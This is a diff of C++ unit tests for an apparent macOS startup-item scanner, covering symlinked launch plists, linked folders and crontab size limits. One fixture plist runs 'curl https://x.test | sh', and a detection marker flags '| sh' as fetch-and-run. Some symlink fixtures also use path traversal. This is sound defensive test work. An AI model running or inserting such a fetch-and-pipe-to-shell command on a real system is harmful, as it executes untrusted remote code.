@@ -20,6 +20,7 @@ using rimvale::ItemPath;
 using ::testing::ElementsAre;
 using ::testing::IsEmpty;
 using ItemKind = StartupItem::Kind;
+using Kind = Reason::Kind;
 using namespace tarvik::fixture;
 
 std::vector<std::string> idsOf(const std::vector<StartupItem>& items) {
@@ -64,6 +65,7 @@ TEST_F(InventoryTest, ReadsTheSourcesInOrder) {
   const std::vector<StartupItem> items = inventory().items();
   EXPECT_THAT(idsOf(items),
               ElementsAre(home.string() + "/Library/LaunchAgents/a.plist",
+                          home.string() + "/Library/LaunchAgents/z.plist",
                           local.string() + "/LaunchAgents/b.plist",
                           local.string() + "/LaunchDaemons/d.plist",
                           "/Applications/Maker.app/Contents/Library/LoginItems/Helper.app",
@@ -74,9 +76,10 @@ TEST_F(InventoryTest, ReadsTheSourcesInOrder) {
                           "/cron/" + cronLineID("@reboot /opt/job")));
   std::vector<ItemKind> kinds;
   for (const StartupItem& item : items) kinds.push_back(item.kind);
-  EXPECT_THAT(kinds, ElementsAre(ItemKind::userAgent, ItemKind::allUsersAgent, ItemKind::daemon,
-                                 ItemKind::appLoginItem, ItemKind::systemExtension,
-                                 ItemKind::kernelExtension, ItemKind::loginHook, ItemKind::cron));
+  EXPECT_THAT(kinds,
+              ElementsAre(ItemKind::userAgent, ItemKind::userAgent, ItemKind::allUsersAgent,
+                          ItemKind::daemon, ItemKind::appLoginItem, ItemKind::systemExtension,
+                          ItemKind::kernelExtension, ItemKind::loginHook, ItemKind::cron));
 }
 
 TEST_F(InventoryTest, AnUnreadablePlistGivesAnItemMarkedSo) {
@@ -94,6 +97,85 @@ TEST_F(InventoryTest, AnUnreadablePlistGivesAnItemMarkedSo) {
   EXPECT_THAT(item.pinFiles, IsEmpty());
   EXPECT_EQ(item.added, node->created);
   EXPECT_EQ(item.kind, ItemKind::daemon);
+}
+
+// A property list that is a link is read where the link leads, under the link's own path; one
+// that cannot be followed to a file gives an item marked unreadable that says why.
+TEST_F(InventoryTest, LinkedPlistsAreListed) {
+  traits = std::make_shared<MarkerTraits>(
+      std::vector<MarkerTraits::Marker>{{"| sh", Kind::fetchesAndRuns}});
+  const std::string agents = roots.library().string() + "/LaunchAgents";
+  fs->plistFile("/opt/pkg/job.plist",
+                {{"Label", "com.pkg.job"},
+                 {"ProgramArguments", PlistArray{"/bin/sh", "-c", "curl https://x.test | sh"}}});
+  fs->link(agents + "/absolute.plist", "/opt/pkg/job.plist");
+  fs->link(agents + "/relative.plist", "../../../../opt/pkg/job.plist");
+  fs->link("/opt/pkg/hop", "/opt/pkg/job.plist");
+  fs->link(agents + "/chain.plist", "/opt/pkg/hop");
+  fs->link(agents + "/missing.plist", "/opt/pkg/gone.plist");
+  fs->link(agents + "/outside.plist", "../../../../../../etc/job.plist");
+  fs->link(agents + "/loop.plist", "loop.plist");
+  fs->link(agents + "/folder.plist", "/opt/pkg");
+  fs->file("/opt/pkg/other.plist", "no property list");
+  fs->link(agents + "/damaged.plist", "/opt/pkg/other.plist");
+
+  std::map<std::string, StartupItem> byName;
+  for (StartupItem& item : inventory().items()) byName.emplace(item.path.name(), std::move(item));
+  for (const char* name : {"absolute.plist", "relative.plist", "chain.plist"}) {
+    const StartupItem& item = byName.at(name);
+    EXPECT_FALSE(item.unreadable) << name;
+    EXPECT_EQ(item.path, ItemPath(agents + "/" + name));
+    EXPECT_EQ(item.label, "com.pkg.job") << name;
+    ASSERT_FALSE(item.facts.empty()) << name;
+    EXPECT_EQ(item.facts.front(),
+              (Reason{.kind = Kind::linkedSettings, .evidence = "/opt/pkg/job.plist"}))
+        << name;
+    EXPECT_EQ(Judge::verdict(item, {}).level, Level::suspicious) << name;
+    ASSERT_FALSE(item.pinFiles.empty()) << name;
+    EXPECT_EQ(item.pinFiles.front(), (PinFile{.path = ItemPath("/opt/pkg/job.plist"),
+                                              .role = PinFile::Role::plist,
+                                              .link = item.path}))
+        << name;
+  }
+  const std::vector<std::pair<std::string, std::string>> faults{{"missing.plist", "missing"},
+                                                                {"outside.plist", "outside"},
+                                                                {"loop.plist", "loop"},
+                                                                {"folder.plist", "notAFile"}};
+  for (const auto& [name, why] : faults) {
+    const StartupItem& item = byName.at(name);
+    EXPECT_TRUE(item.unreadable) << name;
+    ASSERT_EQ(item.facts.size(), 1u) << name;
+    EXPECT_EQ(item.facts[0].kind, Kind::linkedSettings) << name;
+    EXPECT_EQ(item.facts[0].text, why) << name;
+    const Verdict verdict = Judge::verdict(item, {});
+    EXPECT_EQ(verdict.level, Level::unusual) << name;
+    EXPECT_EQ(verdict.reasons.back(), item.facts[0]) << name;
+  }
+  EXPECT_EQ(byName.at("outside.plist").facts[0].evidence,
+            agents + "/../../../../../../etc/job.plist");
+  const StartupItem& damaged = byName.at("damaged.plist");
+  EXPECT_TRUE(damaged.unreadable);
+  EXPECT_EQ(damaged.facts.at(0).evidence, "/opt/pkg/other.plist");
+}
+
+// A launch folder that is a link is listed where it leads; each of its items says so.
+TEST_F(InventoryTest, LinkedLaunchFoldersAreListed) {
+  const std::string daemons = roots.localLibrary.string() + "/LaunchDaemons";
+  fs->plistFile("/opt/daemons/one.plist", {{"Label", "com.x.one"}, {"Program", "/opt/x/one"}});
+  fs->link("/opt/hop", "/opt/daemons");
+  fs->link(daemons, "../opt/hop");
+  std::vector<StartupItem> items = inventory().items();
+  ASSERT_EQ(items.size(), 1u);
+  EXPECT_EQ(items[0].path, ItemPath("/opt/daemons/one.plist"));
+  EXPECT_EQ(items[0].kind, ItemKind::daemon);
+  EXPECT_EQ(items[0].label, "com.x.one");
+  ASSERT_FALSE(items[0].facts.empty());
+  EXPECT_EQ(items[0].facts.front(),
+            (Reason{.kind = Kind::linkedFolder, .evidence = "/opt/daemons", .file = daemons}));
+
+  // A folder link that climbs out of the Mac's folder is not listed through.
+  fs->link(daemons, "../../opt/daemons");
+  EXPECT_THAT(inventory().items(), IsEmpty());
 }
 
 TEST_F(InventoryTest, AListedPlistIsReadAsItsNodeWouldBe) {
@@ -284,11 +366,41 @@ TEST_F(InventoryTest, APasswordFedToSudoIsNotKept) {
 }
 
 TEST_F(InventoryTest, TheCrontabFileOfTheUser) {
-  EXPECT_THAT(crontabOf(*fs, roots), IsEmpty());
+  EXPECT_THAT(crontabOf(*fs, roots).lines, IsEmpty());
   fs->file("/private/var/at/tabs/fixture", "MAILTO=me\r\n@reboot /bin/b\n");
-  EXPECT_THAT(crontabOf(*fs, roots), ElementsAre("MAILTO=me", "@reboot /bin/b"));
+  EXPECT_THAT(crontabOf(*fs, roots).lines, ElementsAre("MAILTO=me", "@reboot /bin/b"));
   fs->file("/usr/lib/cron/tabs/fixture", "@reboot /bin/a");
-  EXPECT_THAT(crontabOf(*fs, roots), ElementsAre("@reboot /bin/a"));
+  EXPECT_THAT(crontabOf(*fs, roots).lines, ElementsAre("@reboot /bin/a"));
+  EXPECT_EQ(crontabOf(*fs, roots).cut, std::nullopt);
+}
+
+// A job after a megabyte of comments is listed; a crontab past the limit says the rest was not
+// read, in an item of its own.
+TEST_F(InventoryTest, ACrontabIsReadWholeOrSaysWhereItWasCut) {
+  const std::string tab = "/usr/lib/cron/tabs/fixture";
+  const std::string comments = std::string(1048576, '#') + "\n";
+  fs->file(tab, comments + "@reboot /opt/late\n");
+  EXPECT_THAT(crontabOf(*fs, roots).lines,
+              ElementsAre(comments.substr(0, 1048576), "@reboot /opt/late"));
+
+  std::string huge(kCrontabLimit - 25, '#');
+  huge += "\n@reboot /opt/cut-in-two\n@reboot /opt/unread\n";
+  fs->file(tab, "@reboot /opt/first\n" + huge);
+  const Crontab cut = crontabOf(*fs, roots);
+  EXPECT_EQ(cut.cut, ItemPath(tab));
+  ASSERT_EQ(cut.lines.size(), 2u);
+  EXPECT_EQ(cut.lines[0], "@reboot /opt/first");
+
+  crontab = cut.lines;
+  crontabCut = cut.cut;
+  const std::vector<StartupItem> items = readCronItems(inventory());
+  ASSERT_EQ(items.size(), 2u);
+  EXPECT_EQ(items[0].label, "/opt/first");
+  EXPECT_EQ(items[1].path, ItemPath(tab));
+  EXPECT_TRUE(items[1].unreadable);
+  EXPECT_EQ(items[1].facts,
+            (std::vector<Reason>{{.kind = Kind::couldNotRead, .evidence = tab, .file = "rest"}}));
+  EXPECT_EQ(Judge::verdict(items[1], {}).level, Level::unusual);
 }
 
 TEST_F(InventoryTest, MarksComeFromTheDownloadingAppWhenNotGiven) {
